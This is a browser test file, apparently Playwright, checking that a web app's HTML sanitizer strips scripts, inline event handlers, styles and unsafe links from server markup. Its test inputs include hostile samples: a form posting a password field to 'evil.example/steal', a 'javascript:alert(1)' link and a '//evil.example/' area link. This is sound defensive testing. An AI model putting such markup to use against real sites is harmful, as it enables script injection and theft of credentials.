// Server markup cleaned by `sanitize`: nothing of it runs, and parsing it raises
// no policy violation (the browser reports each inline handler or style it parses).
import { armCanary, payloads } from "./hostile-support";
import { expect, test } from "./support";

test("every hostile payload is cleaned without running and without a policy violation", async ({
  page,
  pageGuard,
}) => {
  const dialogs: string[] = [];
  await armCanary(page, dialogs);
  await page.goto("/");
  await expect(page.locator("#login")).toBeVisible();
  const found = await page.evaluate(async (list) => {
    const s = window.__vxTest?.safeHtml;
    if (!s) throw new Error("no test hook");
    const box = document.createElement("div");
    document.body.append(box);
    const left: string[] = [];
    // one by one, then all together (a payload can open what the next one closes)
    for (const markup of [...list, list.join(""), list.join("\n")]) {
      s.setHtml(box, await s.sanitize(markup));
      for (const el of box.querySelectorAll("*"))
        for (const a of el.attributes)
          if (/^on|^style$|^data-vx-on-/i.test(a.name)) left.push(`${el.tagName} ${a.name}`);
      for (const el of box.querySelectorAll("script, iframe, object, embed, style, link, meta"))
        left.push(el.tagName);
    }
    box.remove();
    // violations are reported after the task that caused them
    await new Promise((r) => setTimeout(r, 200));
    return left;
  }, payloads);
  expect(found).toEqual([]);
  expect(dialogs).toEqual([]);
  expect(await page.evaluate(() => window.__vxCanaryHits ?? [])).toEqual([]);
  expect(pageGuard.problems).toEqual([]);
});

test("kept handlers become inert data and never a handler", async ({ page }) => {
  await page.goto("/");
  await expect(page.locator("#login")).toBeVisible();
  const out = await page.evaluate(async () => {
    const s = window.__vxTest?.safeHtml;
    if (!s) throw new Error("no test hook");
    const clean = await s.sanitize(
      `<button type="button" onclick="enroll.nextQuestion('a','b')" ONMOUSEOVER=x style="color:red">Next</button>`,
      { keepHandlers: true },
    );
    return clean.value;
  });
  expect(out).toBe(
    `<button type="button" data-vx-on-click="enroll.nextQuestion('a','b')" data-vx-on-mouseover="x">Next</button>`,
  );
});

test.describe("text-only server markup (a legal form)", () => {
  const cases: [string, string, string][] = [
    [
      "form controls go, their text stays",
      '<form action="https://evil.example/steal"><label for="terms-accept">Name</label><input name="pw"><select><option>a</option></select><textarea>t</textarea><button id="terms-accept" type="submit">Accept</button></form>',
      "NameatAccept",
    ],
    [
      "ids and names are prefixed, references to ids and data attributes dropped",
      '<h2 id="terms-accept" aria-describedby="sig-yes" data-vx-role="doctor">T</h2><a name="login">x</a>',
      '<h2 id="user-content-terms-accept">T</h2><a name="user-content-login">x</a>',
    ],
    [
      "an https link of another site opens in a new window without a handle on this one",
      '<a href="https://example.org/privacy" target="_self" rel="opener">privacy</a>',
      '<a href="https://example.org/privacy" rel="noopener noreferrer" target="_blank">privacy</a>',
    ],
    [
      "any other link is no link: http, a fragment, a relative or own-origin address, mail, script",
      '<a href="http://example.org/">a</a><a href="#recover">b</a><a href="/admin/media/x.html" target="_blank">c</a><a href="ORIGIN/x">d</a><a href="mailto:x@y.z">e</a><a href="javascript:alert(1)">f</a><map name="m"><area href="//evil.example/" alt="g"></map>',
      '<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a><a>f</a><map name="user-content-m"><area alt="g"></map>',
    ],
  ];

  test("keeps text and https links of other sites, and nothing that acts as or on a control", async ({
    page,
  }) => {
    await page.goto("/");
    await expect(page.locator("#login")).toBeVisible();
    const origin = new URL(page.url()).origin;
    const out = await page.evaluate(
      async (list) => {
        const s = window.__vxTest?.safeHtml;
        if (!s) throw new Error("no test hook");
        const cleaned: string[] = [];
        for (const [, dirty] of list) cleaned.push((await s.sanitize(dirty, { textOnly: true })).value);
        // the questionnaire's path keeps its answer controls, and no link rule stays behind
        const questionnaire =
          '<form id="auth"><input type="radio" name="Answers[q1]" value="a" id="q1a"></form>';
        const kept = (await s.sanitize(questionnaire, { keepHandlers: true })).value;
        const plain = (await s.sanitize('<a href="#top" id="t">x</a>')).value;
        return { cleaned, kept, plain, questionnaire };
      },
      cases.map(([n, d, e]) => [n, d.replace("ORIGIN", origin), e]),
    );
    expect(out.cleaned).toEqual(cases.map(([, , e]) => e));
    expect(out.kept).toBe(out.questionnaire);
    expect(out.plain).toBe('<a href="#top" id="t">x</a>');
  });
});
